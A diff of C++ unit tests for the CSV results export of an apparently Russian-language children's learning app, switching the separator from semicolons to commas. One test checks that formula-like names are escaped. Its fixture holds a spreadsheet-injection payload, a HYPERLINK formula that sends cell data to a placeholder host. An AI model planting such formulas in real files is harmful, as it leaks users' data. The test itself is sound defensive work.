@@ -121,12 +121,12 @@ TEST_F(ResultsTest, theExportOfEveryChildHasTheSubjectAndTheGradeOfEachTask)
     tasks = TResults::ListedTasks(&modules->tasks.conTasks, modules->players.conPlayers);
     EXPECT_EQ(TResults::Csv(TResults(modules->players.conPlayers).All(tasks)),
               "\xEF\xBB\xBF"
-              "Ученик;Предмет;Задание;Класс;Верно;Неверно;Ещё не отвечено;Всего;Итог\r\n"
-              "Аня;Русский язык;Буквы;1;3;1;0;4;3 из 4 верно\r\n"
-              "Боря;Русский язык;Буквы;1;1;2;1;4;1 из 4 верно\r\n"
-              "Боря;Русский язык;Слоги;2;2;0;0;2;2 из 2 верно\r\n"
-              "Вова;Русский язык;Словарные слова;;1;0;1;2;1 из 2 верно\r\n"
-              "Вова;Английский;Животные;;1;1;0;2;1 из 2 верно\r\n");
+              "Ученик,Предмет,Задание,Класс,Верно,Неверно,Ещё не отвечено,Всего,Итог\r\n"
+              "Аня,Русский язык,Буквы,1,3,1,0,4,3 из 4 верно\r\n"
+              "Боря,Русский язык,Буквы,1,1,2,1,4,1 из 4 верно\r\n"
+              "Боря,Русский язык,Слоги,2,2,0,0,2,2 из 2 верно\r\n"
+              "Вова,Русский язык,Словарные слова,,1,0,1,2,1 из 2 верно\r\n"
+              "Вова,Английский,Животные,,1,1,0,2,1 из 2 верно\r\n");
 
     // A catalogue made before the grades: no grade, the rest as before.
     modules.reset();
@@ -176,10 +176,10 @@ TEST_F(ResultsTest, theDetailedViewItsChartAndItsFileAgreeWithTheRows)
     view.btnSaveCsvClick();
     EXPECT_EQ(testdata::readFile(folder.path() + "out.csv"),
               "\xEF\xBB\xBF"
-              "Ученик;Предмет;Задание;Класс;Верно;Неверно;Ещё не отвечено;Всего;Итог\r\n"
-              "Аня;Русский язык;Буквы;1;3;1;0;4;3 из 4 верно\r\n"
-              "Боря;Русский язык;Буквы;1;1;2;1;4;1 из 4 верно\r\n"
-              "Вова;Русский язык;Буквы;1;0;0;4;4;не начато\r\n");
+              "Ученик,Предмет,Задание,Класс,Верно,Неверно,Ещё не отвечено,Всего,Итог\r\n"
+              "Аня,Русский язык,Буквы,1,3,1,0,4,3 из 4 верно\r\n"
+              "Боря,Русский язык,Буквы,1,1,2,1,4,1 из 4 верно\r\n"
+              "Вова,Русский язык,Буквы,1,0,0,4,4,не начато\r\n");
 
     // One child: the tasks side by side.
     const int boris = view.cmbPlayer->findText("Боря");
@@ -209,8 +209,8 @@ TEST_F(ResultsTest, theDetailedViewItsChartAndItsFileAgreeWithTheRows)
     view.btnSaveCsvClick();
     EXPECT_EQ(testdata::readFile(folder.path() + "anya.csv"),
               "\xEF\xBB\xBF"
-              "Ученик;Предмет;Задание;Класс;Верно;Неверно;Ещё не отвечено;Всего;Итог\r\n"
-              "Аня;Русский язык;Буквы;1;3;1;0;4;3 из 4 верно\r\n");
+              "Ученик,Предмет,Задание,Класс,Верно,Неверно,Ещё не отвечено,Всего,Итог\r\n"
+              "Аня,Русский язык,Буквы,1,3,1,0,4,3 из 4 верно\r\n");
 }
 
 TEST_F(ResultsTest, theChartsWrongPartsDifferFromTheRightOnesWithoutColour)
@@ -254,9 +254,9 @@ TEST_F(ResultsTest, theFileOfTheDetailedViewWritesNamesThatLookLikeFormulasAsTex
     view.AskSaveFile = [this](const QString &) { return QString::fromStdString(folder.path() + "out.csv"); };
     view.btnSaveCsvClick();
     const std::string file = testdata::readFile(folder.path() + "out.csv");
-    for (const char *line : {"\r\n\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\";Русский язык;Буквы;1;1;0;3;4;1 из 4 верно\r\n",
-                             "\r\n'@Дима;Русский язык;Буквы;1;2;0;2;4;2 из 4 верно\r\n",
-                             "\r\n'-Женя;Русский язык;Буквы;1;0;1;3;4;0 из 4 верно\r\n"})
+    for (const char *line : {"\r\n\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\",Русский язык,Буквы,1,1,0,3,4,1 из 4 верно\r\n",
+                             "\r\n'@Дима,Русский язык,Буквы,1,2,0,2,4,2 из 4 верно\r\n",
+                             "\r\n'-Женя,Русский язык,Буквы,1,0,1,3,4,0 из 4 верно\r\n"})
         EXPECT_NE(file.find(line), std::string::npos) << line << "\n" << file;
 
     // Subjects and tasks of one's own are the teacher's texts, written the same way.
@@ -268,7 +268,7 @@ TEST_F(ResultsTest, theFileOfTheDetailedViewWritesNamesThatLookLikeFormulasAsTex
                 + std::to_string(id) + ", '2-7', '', 1, 0, 2);");
     tasks = TResults::ListedTasks(&modules->tasks.conTasks, modules->players.conPlayers);
     const std::string all = TResults::Csv(TResults(modules->players.conPlayers).All(tasks));
-    EXPECT_NE(all.find("\r\nАня;'+Счёт;'-5 и другие;;1;0;1;2;1 из 2 верно\r\n"), std::string::npos) << all;
+    EXPECT_NE(all.find("\r\nАня,'+Счёт,'-5 и другие,,1,0,1,2,1 из 2 верно\r\n"), std::string::npos) << all;
 }
 
 TEST_F(ResultsTest, theRecordsWindowOpensTheDetailsOfItsChosenTaskOrOfTheCurrentPlayer)
